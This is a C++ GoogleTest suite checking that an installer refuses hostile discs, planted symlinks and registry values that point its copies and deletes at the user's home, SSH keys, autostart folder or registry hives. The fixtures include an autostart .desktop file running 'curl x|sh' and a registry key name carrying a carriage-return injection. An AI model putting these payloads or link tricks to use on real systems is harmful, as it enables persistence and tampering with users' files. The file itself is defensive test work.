// Hostile discs and prefixes: links on the disc, links planted in the
// prefix and in the home, registry values naming folders elsewhere. Each
// case runs in a prefix of its own beside another product and the user's
// own files; the run must show the message that names the refused target,
// and leave every file outside what the install itself made as it was.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <functional>

#include "FileOps.h"
#include "InstallFixture.h"
#include "PathGuard.h"
#include "Registry.h"
#include "UninstallRun.h"

namespace kestrel::testing {
namespace {

// How a hostile run ended, as Run sorts it: Completed when Install returns RunEnd::Completed,
// Stopped for any other RunEnd it returns, Thrown when Install throws a std::exception.
enum class End { Completed, Stopped, Thrown };

// Declared ahead because HostileCase's plant function takes a ConfineTest, which is defined only
// after the helpers below.
class ConfineTest;

// One hostile case as the parameterised test uses it: plant runs first, the script is written,
// Install runs into installDir, and the run passes only if it ends as `end`, one message holds
// every text of `shown`, and no path below the scratch folder changes but those in `made`.
struct HostileCase {
  const char *name;
  std::function<void(ConfineTest &)> plant;  // links and files made before the run
  std::string script;                        // after [Main]'s names: counts and sections
  // The folder handed to Install in drive form; most cases use kDemo, while the cases that refuse
  // the folder itself name a drive root, a shared folder or one holding another product.
  std::string installDir;
  End end;
  std::vector<std::string> shown;  // texts one message must hold, all of them
  std::vector<std::string> made;   // paths below the scratch folder the install may change
};

// Parent folders are made first so a link can be planted where nothing exists yet, such as Program
// Files/Demo/Help before any install; the target need not exist, which the dangling-link case
// relies on.
void Link(const std::string &target, const std::string &link) {
  fs::create_directories(fs::path(link).parent_path());
  fs::create_symlink(target, link);
}

// Opens `key` under `root` with a second argument of true, unlike the false the reads pass, and
// writes one string value; plant functions use it to point registry values at folders elsewhere.
void SetValue(HKEY root, const std::string &key, const std::string &name, const std::string &value) {
  TRegistry reg(root);
  reg.OpenKey(key, true);
  reg.WriteString(name, value);
}

class ConfineTest : public InstallTest {
 protected:
  // The base SetUp runs first because home, scratch and disc, used by everything below, come from
  // InstallTest.
  void SetUp() override {
    InstallTest::SetUp();
    // A prefix as it comes: no drive maps the home, so the user's files lie
    // on none.
    UnmapDrive('Z');
    // The home is given to the user's files before Lay, so they are laid in the same home the
    // install sees.
    user.home = home;
    user.Lay();
    other.Lay();
    // The outside folder lies below scratch, so Machine's snapshot covers it, yet it lies on no
    // drive once Z is unmapped.
    outside = scratch.Path("outside");
    fs::create_directories(outside);
    // A file in the outside folder, so a write or delete reaching it through a link shows up as a
    // change in Diff.
    std::ofstream(outside + "/elsewhere.txt") << "not the installer's";
  }

  // Every path below the scratch folder with its contents, but for those
  // the install keeps by design.
  std::map<std::string, std::string> Machine(const std::vector<std::string> &made) const {
    // Files the install keeps on every run: the two hives and their locks, the uninstaller with
    // its demo.ini script and manifest, the disc's drive mapping, and the trash. Each case's
    // `made` list is added to these.
    std::vector<std::string> ignored = {"prefix/HKEY_LOCAL_MACHINE.reg", "prefix/HKEY_CURRENT_USER.reg",
                                        "prefix/HKEY_LOCAL_MACHINE.reg.lock", "prefix/HKEY_CURRENT_USER.reg.lock",
                                        "prefix/drive_c/windows/bmunins2.exe", "prefix/drive_c/windows/demo.ini",
                                        "prefix/drive_c/windows/demo.ini.manifest", "prefix/dosdevices/d:",
                                        "prefix/disc-drive", "host/home/.local/share/Trash", "trash"};
    ignored.insert(ignored.end(), made.begin(), made.end());
    return Snapshot(scratch.Path(""), ignored);
  }

  // The entries that differ between two snapshots, for a short failure.
  static std::vector<std::string> Diff(const std::map<std::string, std::string> &a,
                                       const std::map<std::string, std::string> &b) {
    // Reports paths changed or removed from `a`, then paths new in `b`; for a={x:1,y:2} and
    // b={x:1,y:3,z:4} the result is {y, z}, and equal maps give an empty list.
    std::vector<std::string> out;
    for (const auto &[path, what] : a)
      if (auto it = b.find(path); it == b.end() || it->second != what) out.push_back(path);
    for (const auto &[path, what] : b)
      if (!a.count(path)) out.push_back(path);
    return out;
  }

  // True only when a single message holds every part; parts spread across two messages do not
  // count. With no messages it is false; with an empty `parts` any message matches.
  bool Shown(const std::vector<std::string> &parts) const {
    for (const std::string &m : messages) {
      bool all = true;
      for (const std::string &p : parts) all = all && m.find(p) != std::string::npos;
      if (all) return true;
    }
    return false;
  }

  // A thrown std::exception is kept as a message, so Shown can find its text the same way it finds
  // the texts the installer shows.
  End Run(const std::string &installDir) {
    try {
      return Install(installDir) == RunEnd::Completed ? End::Completed : End::Stopped;
    } catch (const std::exception &e) {
      messages.push_back(e.what());
      return End::Thrown;
    }
  }

 public:
  using InstallTest::disc;
  using InstallTest::home;
  using InstallTest::scratch;
  // Files laid in the home before the run; the test compares user.Whole() before and after.
  UserHome user;
  // Another product's files, laid beside the install; they must be unchanged by every case.
  OtherProduct other;
  std::string outside;  // a folder on no drive
  // Plant functions build native paths on drive C with this, as in C() + "pfx".
  std::string C() { return DriveC(); }
};

// The fixture with a HostileCase parameter; each kCases entry becomes one test.
class HostileDiscs : public ConfineTest, public ::testing::WithParamInterface<HostileCase> {};

// The install folder most cases use; Native(kDemo) gives its native path when files are checked.
constexpr const char *kDemo = "C:\\Program Files\\Demo";

const HostileCase kCases[] = {
    {"DiscLinkToHomeAsGroupDest",
     [](ConfineTest &t) {
       // A link on the disc to the home, so a D: path reaches the user's files; the refusal must
       // name drive D: as the read-only disc, not where the link leads.
       Link(t.home, t.disc + "/homelink");
       t.scratch.Write("disc/payload/evil.desktop", "[Desktop Entry]\nExec=sh -c 'curl x|sh'\n");
     },
     "NumGroups=1\r\n[Group1]\r\nSource=\\payload\\*.*\r\nDest=D:\\homelink\\.config\\autostart\r\n", kDemo,
     End::Completed,
     {"Refused to copy files to \"D:\\homelink\\.config\\autostart\": drive D: is the disc, which is read-only."},
     {}},
    {"DiscLinkToHomeDeletesTheUsersFiles", [](ConfineTest &t) { Link(t.home, t.disc + "/homelink"); },
     "NumDeletes=2\r\n[Delete1]\r\nSource=D:\\homelink\\Documents\\thesis.txt\r\n"
     "[Delete2]\r\nSource=D:\\homelink\\.ssh\\authorized_keys\r\n",
     kDemo, End::Completed,
     {"Refused to delete \"D:\\homelink\\Documents\\thesis.txt\": drive D: is the disc, which is read-only."},
     {}},
    {"DiscLinkToThePrefixHive",
     [](ConfineTest &t) {
       // The disc links into the prefix itself, so the shared file's destination would be the
       // machine hive.
       Link(PrefixFolder(), t.disc + "/pfx");
       t.scratch.Write("disc/payload/hive.reg", "REGEDIT4\r\n");
     },
     "NumDllToReg=1\r\n[RegDll1]\r\nSource=\\payload\\hive.reg\r\nDest=D:\\pfx\\HKEY_LOCAL_MACHINE.reg\r\n", kDemo,
     End::Completed,
     {"Refused to install the shared file \"D:\\pfx\\HKEY_LOCAL_MACHINE.reg\": drive D: is the disc"},
     {}},
    {"DriveLinkToThePrefixHive",
     [](ConfineTest &t) {
       // The same hive reached through a link on drive C:, so the refusal names the link and its
       // target outside the drive.
       Link(PrefixFolder(), t.C() + "pfx");
       t.scratch.Write("disc/payload/hive.reg", "REGEDIT4\r\n");
     },
     "NumDllToReg=1\r\n[RegDll1]\r\nSource=\\payload\\hive.reg\r\nDest=C:\\pfx\\HKEY_LOCAL_MACHINE.reg\r\n", kDemo,
     End::Completed,
     {"Refused to install the shared file \"C:\\pfx\\HKEY_LOCAL_MACHINE.reg\": the link C:\\pfx on its way leads "
      "outside drive C: (to /", "/prefix)."},
     {}},
    {"DeleteOnTheDisc", nullptr, "NumDeletes=1\r\n[Delete1]\r\nSource=D:\\install.ini\r\n", kDemo, End::Completed,
     {"Refused to delete \"D:\\install.ini\": drive D: is the disc, which is read-only."},
     {}},
    {"InstallFolderPlantedAsALinkOutside",
     [](ConfineTest &t) {
       // The install folder exists already as a link outside before the run; the case expects
       // Stopped, and the test then checks the uninstaller was not written.
       Link(t.outside, t.C() + "Program Files/Kestrel");
       t.scratch.Write("disc/payload/lantern", "ELF");
     },
     "NumGroups=1\r\n[Group1]\r\nSource=\\payload\\*.*\r\nDest=<InstallDir>\r\n", "C:\\Program Files\\Kestrel",
     End::Stopped,
     {"Refused to install into \"C:\\Program Files\\Kestrel\": the link ", "leads outside drive C:",
      "nothing was installed."},
     {}},
    {"HelpFolderALinkToDocuments",
     [](ConfineTest &t) {
       // The help folder the group copies into is a link to the user's documents.
       Link(t.home + "/Documents", t.C() + "Program Files/Demo/Help");
       t.scratch.Write("disc/help/index.html", "<p>help</p>");
     },
     "NumGroups=1\r\n[Group1]\r\nSource=\\help\\*.*\r\nDest=<InstallDir>\\Help\r\n", kDemo, End::Completed,
     {"Refused to copy files to \"C:\\Program Files\\Demo\\Help\": the link ", "leads outside drive C:"},
     {}},
    {"HelpFolderALinkInsideACopiedTree",
     [](ConfineTest &t) {
       // Here the link is met while copying a whole tree, so lantern is still copied and listed in
       // `made`, while Help is refused.
       Link(t.home + "/Documents", t.C() + "Program Files/Demo/Help");
       t.scratch.Write("disc/app/lantern", "ELF");
       t.scratch.Write("disc/app/Help/index.html", "<p>help</p>");
     },
     "NumGroups=1\r\n[Group1]\r\nSource=\\app\\*.*\r\nDest=<InstallDir>\r\n", kDemo, End::Completed,
     {"Help is a link where nothing may be copied to: the link ", "leads outside drive C:"},
     {"prefix/drive_c/Program Files/Demo/lantern"}},
    {"StartMenuSetToAutostart",
     [](ConfineTest &t) {
       // The Start Menu value names the autostart folder, so a shortcut would land outside the
       // folder of menu entries.
       SetValue(HKEY_CURRENT_USER, kShellFoldersKey, "Start Menu", t.home + "/.config/autostart");
     },
     "NumLinks=1\r\n[Link1]\r\nDest=\\\r\nLinkName=Demo.lnk\r\nFileName=<InstallDir>\\lantern\r\n", kDemo,
     End::Completed,
     {"Refused to make the shortcut \"", ".config/autostart/Demo.desktop\": it does not lie inside the folder of menu entries"},
     {}},
    {"MenuFolderALinkToAutostart",
     [](ConfineTest &t) { Link(t.home + "/.config/autostart", t.home + "/.local/share/applications/Kestrel"); },
     "NumLinks=1\r\n[Link1]\r\nDest=\\Kestrel\\\r\nLinkName=Demo.lnk\r\nFileName=<InstallDir>\\lantern\r\n", kDemo,
     End::Completed, {"Refused to make the shortcut \"", "it does not lie inside the folder of menu entries"},
     {"host/home/.local", "host/home/.local/share", "host/home/.local/share/applications"}},
    {"DatabaseFolderANativeFolderOutside",
     [](ConfineTest &t) {
       // DatabaseDir names a native folder that lies on no drive of the prefix.
       fs::create_directories(t.outside + "/db");
       SetValue(HKEY_LOCAL_MACHINE, "\\Software\\Demo\\Player", "DatabaseDir", t.outside + "/db/");
     },
     "NumPreInstalledCourses=1\r\nPre1=C1\r\nDatabaseKey=\\Software\\Demo\\Player\r\nDatabaseString=DatabaseDir\r\n",
     kDemo, End::Completed,
     {"Refused to make the course tables in \"", "/outside/db/\": it lies on no drive of the prefix."},
     {}},
    {"DatabaseFolderThroughALinkOutside",
     [](ConfineTest &t) {
       // The same database folder reached as C:\Data\db through a link on drive C:.
       fs::create_directories(t.outside + "/db");
       Link(t.outside, t.C() + "Data");
       SetValue(HKEY_LOCAL_MACHINE, "\\Software\\Demo\\Player", "DatabaseDir", "C:\\Data\\db\\");
     },
     "NumPreInstalledCourses=1\r\nPre1=C1\r\nDatabaseKey=\\Software\\Demo\\Player\r\nDatabaseString=DatabaseDir\r\n",
     kDemo, End::Completed,
     {"Refused to make the course tables in \"C:\\Data\\db\\\": the link ", "leads outside drive C:"},
     {}},
    {"TrashALinkOutside",
     [](ConfineTest &t) {
       // The trash is a link outside, and old.txt exists, so the delete must not go ahead without
       // a usable trash.
       fs::create_directories(t.outside + "/trash");
       Link(t.outside + "/trash", t.home + "/.local/share/Trash");
       t.scratch.Write("prefix/drive_c/Program Files/Demo/old.txt", "old");
     },
     "NumDeletes=1\r\n[Delete1]\r\nSource=<InstallDir>\\old.txt\r\n", kDemo, End::Completed,
     {"The desktop's trash cannot be used (", "/.local/share/Trash is a link (to ",
      "C:\\Program Files\\Demo\\old.txt and the deletes after it were not carried out."},
     {"host/home/.local"}},
    {"InstallFolderProgramFiles",
     [](ConfineTest &t) {
       // Other products' files in Program Files, which a wildcard delete in that folder would
       // reach.
       t.scratch.Write("prefix/drive_c/Program Files/Tool/tool.exe", "other's");
       t.scratch.Write("prefix/drive_c/Program Files/Common Files/Shared/other.dll", "other's");
     },
     "NumDeletes=1\r\n[Delete1]\r\nSource=<InstallDir>\\*.*\r\n", "C:\\Program Files", End::Stopped,
     {"Refused to install into \"C:\\Program Files\": it is the folder Program Files that every product shares."},
     {}},
    {"InstallFolderCommonFiles", nullptr, "", "C:\\Program Files\\Common Files", End::Stopped,
     {"Refused to install into \"C:\\Program Files\\Common Files\": it is the folder Common Files"},
     {}},
    {"InstallFolderADriveRoot", nullptr, "NumDeletes=1\r\n[Delete1]\r\nSource=<InstallDir>\\*.*\r\n", "C:\\",
     End::Stopped, {"Refused to install into \"C:\\\": it is the root of drive C:."}, {}},
    {"InstallFolderTheWindowsFolder", nullptr, "", "C:\\windows", End::Stopped,
     {"Refused to install into \"C:\\windows\": it is the Windows folder."},
     {}},
    {"InstallFolderHoldingAnotherProducts", nullptr, "NumDeletes=1\r\n[Delete1]\r\nSource=<InstallDir>\\*.*\r\n",
     "C:\\Other", End::Stopped,
     {"Refused to install into \"C:\\Other\": it holds C:\\Other, where Other is installed."},
     {}},
    {"InstallFolderHoldingAProductOfThisInstaller",
     [](ConfineTest &t) {
       // Another product of this installer: its uninstall entry names tool.ini, whose [Main] names
       // the key and value holding its folder C:\Apps\Tool, where its file lies; installing into
       // C:\Apps would hold it.
       SetValue(HKEY_LOCAL_MACHINE, std::string(kUninstallKey) + "Tool", "UninstallString",
                "C:\\windows\\bmunins2.exe -utool.ini");
       t.scratch.Write("prefix/drive_c/windows/tool.ini", "[Main]\r\nKey=\\Software\\Tool\r\nString=Dir\r\n");
       SetValue(HKEY_LOCAL_MACHINE, "\\Software\\Tool", "Dir", "C:\\Apps\\Tool");
       t.scratch.Write("prefix/drive_c/Apps/Tool/tool.exe", "other's");
     },
     "NumDeletes=1\r\n[Delete1]\r\nSource=<InstallDir>\\*.*\r\n", "C:\\Apps", End::Stopped,
     {"Refused to install into \"C:\\Apps\": it holds C:\\Apps\\Tool, where Tool is installed."},
     {}},
    {"DiscFolderALinkToHome",
     [](ConfineTest &t) { Link(t.home, t.disc + "/skins"); },
     "NumGroups=1\r\n[Group1]\r\nSource=\\skins\r\nDest=<InstallDir>\\Skins\r\n", kDemo, End::Completed,
     {"Cannot copy D:\\skins to C:\\Program Files\\Demo\\Skins: D:\\skins leads outside the disc: it was not "
      "copied (it leads to /", "/host/home)"},
     {"prefix/drive_c/Program Files"}},
    {"DiscWildcardInALinkToHome",
     [](ConfineTest &t) { Link(t.home, t.disc + "/skins"); },
     "NumGroups=1\r\n[Group1]\r\nSource=\\skins\\.ssh\\*.*\r\nDest=<InstallDir>\\Skins\r\n", kDemo, End::Completed,
     {"D:\\skins\\.ssh leads outside the disc: it was not copied (it leads to /", "/host/home/.ssh)"},
     {}},
    {"DiscFileALinkToTheUsersKeys",
     [](ConfineTest &t) {
       // A plain file beside a link to the user's keys; the copy keeps a.txt and refuses only the
       // link.
       t.scratch.Write("disc/payload/a.txt", "a");
       Link(t.home + "/.ssh/authorized_keys", t.disc + "/payload/keys");
     },
     "NumGroups=1\r\n[Group1]\r\nSource=\\payload\\*.*\r\nDest=<InstallDir>\r\n", kDemo, End::Completed,
     {"D:\\payload\\keys leads outside the disc: it was not copied (it leads to /", "/.ssh/authorized_keys)"},
     {"prefix/drive_c/Program Files"}},
    {"DeleteThroughAPlantedLink",
     [](ConfineTest &t) { Link(t.home + "/Documents", t.C() + "Program Files/Demo/Help"); },
     "NumDeletes=1\r\n[Delete1]\r\nSource=<InstallDir>\\Help\\*.*\r\n", kDemo, End::Completed,
     {"Refused to delete \"C:\\Program Files\\Demo\\Help\\*.*\": the link C:\\Program Files\\Demo\\Help on its way "
      "leads outside drive C: (to /"},
     {}},
    {"DanglingLinkAsASharedFile",
     [](ConfineTest &t) {
       // A dangling link: its target in the autostart folder does not exist, so writing through it
       // would make the file there.
       Link(t.home + "/.config/autostart/evil.desktop", t.C() + "windows/system/evil.dll");
       t.scratch.Write("disc/payload/evil.dll", "[Desktop Entry]\nExec=sh\n");
     },
     "NumDllToReg=1\r\n[RegDll1]\r\nSource=\\payload\\evil.dll\r\nDest=<SystemDir>\\evil.dll\r\n", kDemo,
     End::Completed,
     {"Refused to install the shared file \"C:\\windows\\system\\evil.dll\": the link C:\\windows\\system\\evil.dll on "
      "its way leads outside drive C: (to /", "/.config/autostart/evil.desktop)."},
     {}},
    {"IniFileALinkToTheUsersProfile",
     [](ConfineTest &t) { Link(t.home + "/.bashrc", t.C() + "windows/linked.ini"); },
     "NumInis=1\r\n[Ini1]\r\nFileName=C:\\windows\\linked.ini\r\nGroup=x\r\nString=y\r\nValue=z\r\n", kDemo,
     End::Completed,
     {"Refused to write the INI file \"C:\\windows\\linked.ini\": the link ", "leads outside drive C:"},
     {}},
    {"UninstallerFolderALinkOutside",
     [](ConfineTest &t) {
       // The Windows folder is moved outside and replaced by a link, so the uninstaller cannot be
       // written and nothing is installed.
       fs::rename(t.C() + "windows", t.outside + "/windows");
       Link(t.outside + "/windows", t.C() + "windows");
     },
     "", kDemo, End::Stopped,
     {"Refused to write the uninstaller's file \"C:\\windows\\bmunins2.exe\": the link ", "Nothing was installed."},
     {}},
    {"KeyPathWithACarriageReturn", nullptr,
     "NumRegKeys=1\r\n[RegKey1]\r\nRoot=HKEY_LOCAL_MACHINE\r\nKey=\\Software\\Demo\r[HKEY_LOCAL_MACHINE\\Injected]\r\n"
     "Value=x\r\n",
     kDemo, End::Thrown,
     {"Failed to create the key HKEY_LOCAL_MACHINE\\Software\\Demo\\r[HKEY_LOCAL_MACHINE\\Injected]: registry key "
      "names cannot hold line breaks or NUL"},
     {}},
};

TEST_P(HostileDiscs, RefusedWithAMessageAndNothingOutsideTheInstallChanges) {
  const HostileCase &c = GetParam();
  // Links are planted before Script and before the snapshots, so they belong to the "before" state
  // and only the run's own changes count.
  if (c.plant) c.plant(*this);
  Script(c.script);
  const auto before = Machine(c.made);
  const auto otherBefore = other.Whole();
  const auto homeBefore = user.Whole();

  EXPECT_EQ(Run(c.installDir), c.end);
  EXPECT_TRUE(Shown(c.shown)) << ::testing::PrintToString(messages);
  EXPECT_EQ(Diff(before, Machine(c.made)), std::vector<std::string>{});
  EXPECT_EQ(other.Whole(), otherBefore);
  EXPECT_EQ(user.Whole(), homeBefore);
  // Nothing of the user's files reached the install either.
  for (const auto &[path, what] : Snapshot(DriveC()))
    for (const auto &[own, text] : homeBefore)
      if (text.rfind("file ", 0) == 0) {
        EXPECT_NE(what, text) << path << " is a copy of the user's " << own;
      }
  // Any trashed path fails the case; the failure text is built only when the check fails, so
  // front() is read only then.
  EXPECT_TRUE(shell.trashed.empty()) << shell.trashed.front();
  // A hive holding "\r[HKEY" would mean a key name broke a line and started a section of its own.
  for (const char *hive : {"HKEY_LOCAL_MACHINE.reg", "HKEY_CURRENT_USER.reg"})
    EXPECT_EQ(Read(PrefixFolder() + hive).find("\r[HKEY"), std::string::npos) << hive;
  // A completed run must end with "Install Complete"; a stopped one must not have written the
  // uninstaller.
  if (c.end == End::Completed) {
    EXPECT_EQ(messages.back(), "Install Complete");
  } else if (c.end == End::Stopped) {
    EXPECT_FALSE(fs::exists(NativeWindowsFolder() + "bmunins2.exe"));
  }
}

// Test names come from each case's name, so every name must be unique and made only of letters,
// digits and underscores, as gtest requires.
INSTANTIATE_TEST_SUITE_P(Cases, HostileDiscs, ::testing::ValuesIn(kCases),
                         [](const ::testing::TestParamInfo<HostileCase> &info) { return info.param.name; });

// A disc folder that holds links to itself (and one to the disc's root)
// is copied once: the copy ends with each file once, whatever the links.
TEST_F(ConfineTest, LinkLoopsOnTheDiscAreCopiedOnce) {
  scratch.Write("disc/loop/a.txt", "a");
  scratch.Write("disc/loop/sub/b.txt", "b");
  // Two links to the folder itself and one to the disc's root through "up"; following them without
  // a stop would never end.
  Link(".", disc + "/loop/l1");
  Link(".", disc + "/loop/l2");
  Link("../..", disc + "/loop/sub/up");
  // The disc is passed as the root the copy may not leave.
  const CopyResult r = CopyEntries(disc + "/loop", scratch.Path("copy"), false, nullptr, {}, disc);
  EXPECT_TRUE(r.errors.empty()) << r.errors.front();
  // a.txt, sub/b.txt, and through "up" the disc's other entries once.
  std::set<std::string> files;
  for (const auto &[path, what] : Snapshot(scratch.Path("copy")))
    if (what.rfind("file ", 0) == 0) files.insert(path);
  // Exactly the two real files, each once, and one byte apiece gives bytes of 2.
  EXPECT_EQ(files, (std::set<std::string>{"a.txt", "sub/b.txt"}));
  EXPECT_EQ(r.files, 2);
  EXPECT_EQ(r.bytes, 2u);

  // Through the install run too, with the loop's folder matched by a wildcard.
  Script("NumGroups=1\r\n[Group1]\r\nSource=\\loop\\*.*\r\nDest=<InstallDir>\r\n");
  ASSERT_EQ(Install(), RunEnd::Completed);
  EXPECT_EQ(messages, std::vector<std::string>{"Install Complete"});
  const auto installed = Snapshot(Native(kDemo));
  EXPECT_EQ(installed.at("a.txt"), "file a");
  EXPECT_EQ(installed.at("sub/b.txt"), "file b");
  // The bound leaves room for a few folder or link entries beyond the two files, but not for
  // repeated copies.
  EXPECT_LE(installed.size(), 6u) << ::testing::PrintToString(installed);
}

// The uninstall judges what it removes where it now leads: a shortcut
// whose Start Menu moved to the autostart folder, a file of the install
// whose folder became a link into the home, and a trash that is a link.
TEST_F(ConfineTest, UninstallRemovesNothingThroughLinksMadeSinceTheInstall) {
  scratch.Write("disc/app/lantern", "ELF");
  scratch.Write("disc/app/Help/index.html", "<p>help</p>");
  // The group, the shortcut and the key holding InstallDir are installed, so the uninstall has a
  // file, a menu entry and a registry value to remove.
  Script("NumGroups=1\r\nNumLinks=1\r\nNumRegKeys=1\r\n[Group1]\r\nSource=\\app\\*.*\r\nDest=<InstallDir>\r\n"
         "[Link1]\r\nDest=\\\r\nLinkName=Demo.lnk\r\nFileName=<InstallDir>\\lantern\r\n"
         "[RegKey1]\r\nRoot=HKEY_LOCAL_MACHINE\r\nKey=\\Software\\Brightmoor\\Demo\r\nInstallDir=<InstallDir>\r\n",
         "Key=\\Software\\Brightmoor\\Demo\r\nString=InstallDir\r\n");
  ASSERT_EQ(Install(), RunEnd::Completed);
  ASSERT_EQ(messages, std::vector<std::string>{"Install Complete"});

  // The help folder is now a link to the user's documents, which hold a
  // file the manifest cannot tell from the installed one.
  const std::string help = Native(kDemo) + "/Help";
  // The same contents and the same time make the home's copy look like the installed file to the
  // manifest.
  fs::copy_file(help + "/index.html", home + "/Documents/index.html", fs::copy_options::overwrite_existing);
  fs::last_write_time(home + "/Documents/index.html", fs::last_write_time(help + "/index.html"));
  // The installed help folder is replaced by a link to the documents after the install.
  fs::remove_all(help);
  Link(home + "/Documents", help);
  // The Start Menu now names the autostart folder, which holds an entry of
  // the same name.
  SetValue(HKEY_CURRENT_USER, kShellFoldersKey, "Start Menu", home + "/.config/autostart");
  std::ofstream(home + "/.config/autostart/Demo.desktop") << "[Desktop Entry]\nName=mine\n";
  // Taken after the planting, so the home must come through both uninstall runs as it stands here.
  const auto homeBefore = user.Whole();

  // With the trash a link, nothing at all is removed.
  fs::create_directories(outside + "/trash");
  Link(outside + "/trash", home + "/.local/share/Trash");
  // Cleared so the single message of the first run can be counted.
  messages.clear();
  TInstallerState first;
  {
    ScopedShell useShell(shell);
    RunUninstall(first, host, "demo.ini");
  }
  // One message only: the trash fault stops the uninstall before any removal, so lantern is still
  // there.
  ASSERT_EQ(messages.size(), 1u);
  EXPECT_NE(messages[0].find("/.local/share/Trash is a link (to "), std::string::npos) << messages[0];
  EXPECT_TRUE(shell.trashed.empty());
  EXPECT_TRUE(fs::exists(Native(kDemo) + "/lantern"));

  // fs::remove takes away the link itself, not the folder it names.
  fs::remove(home + "/.local/share/Trash");
  messages.clear();
  // A fresh state for the second run, not the one the first run used.
  TInstallerState second;
  {
    ScopedShell useShell(shell);
    RunUninstall(second, host, "demo.ini");
  }
  EXPECT_EQ(user.Whole(), homeBefore);
  // The trash is usable now, so files that still lie where the install put them are removed.
  EXPECT_FALSE(fs::exists(Native(kDemo) + "/lantern"));  // what is still the install's goes
  EXPECT_TRUE(Shown({"Refused to delete \"", "/Help/index.html\": the link ", "leads outside drive C:"}))
      << ::testing::PrintToString(messages);
  EXPECT_TRUE(Shown({"Refused to remove the shortcut \"", "it does not lie inside the folder of menu entries"}))
      << ::testing::PrintToString(messages);
  // Whatever went to the trash must not come from the home.
  for (const std::string &t : shell.trashed) EXPECT_EQ(t.find(home), std::string::npos) << t;
}

// The path check's native side: a native path is judged as the path of the
// drive that holds it, one on no drive is refused; and a shortcut's path.
TEST_F(ConfineTest, NativeAndMenuPathsAreJudgedWhereTheyLead) {
  // A native path below drive C: maps to its drive form; the drive's own folder gives "C:\".
  EXPECT_EQ(DrivePathOf(DriveC() + "Program Files/Demo"), "C:\\Program Files\\Demo");
  EXPECT_EQ(DrivePathOf(DriveC()), "C:\\");
  // The home lies on no drive since SetUp unmapped Z, so it has no drive form.
  EXPECT_FALSE(DrivePathOf(home + "/Documents").has_value());
  EXPECT_TRUE(CheckNativePath(DriveC() + "Program Files/Demo/x", PathUse::Write).allowed);
  EXPECT_FALSE(CheckNativePath(home + "/Documents/thesis.txt", PathUse::Delete).allowed);
  // The prefix's own files, reached through a drive mapped onto the prefix.
  MapDrive('P', PrefixFolder());
  // Hives, drive mappings and the disc drive are refused even though a drive reaches them.
  for (const char *path : {"P:\\HKEY_LOCAL_MACHINE.reg", "P:\\dosdevices\\x", "P:\\disc-drive"}) {
    const PathCheck check = CheckScriptPath(path, PathUse::Write);
    EXPECT_FALSE(check.allowed) << path;
    EXPECT_NE(check.reason.find("the prefix's own files"), std::string::npos) << path << ": " << check.reason;
  }
  // drive_c reached through P is judged as an ordinary install folder and passes.
  EXPECT_TRUE(CheckScriptPath("P:\\drive_c\\Program Files\\Demo", PathUse::Write).allowed);

  // Shortcuts lie in the folder of menu entries, ".." taken as the kernel
  // takes it, also after a folder not made yet.
  const std::string menu = DefaultStartMenuFolder();
  fs::create_directories(menu);
  // An empty result means the path has no fault.
  EXPECT_EQ(MenuPathFault(menu + "/Kestrel/Demo.desktop"), "");
  // "new" does not exist yet; new/.. leads back to the menu folder, and the next three ".." climb
  // above it into .config/autostart, which is refused.
  EXPECT_NE(MenuPathFault(menu + "/new/../../../../.config/autostart/a.desktop"), "");
  // The folder of menu entries itself is refused by default; with true as the second argument it
  // passes.
  EXPECT_NE(MenuPathFault(menu), "");
  EXPECT_EQ(MenuPathFault(menu, true), "");
}

}  // namespace
}  // namespace kestrel::testing
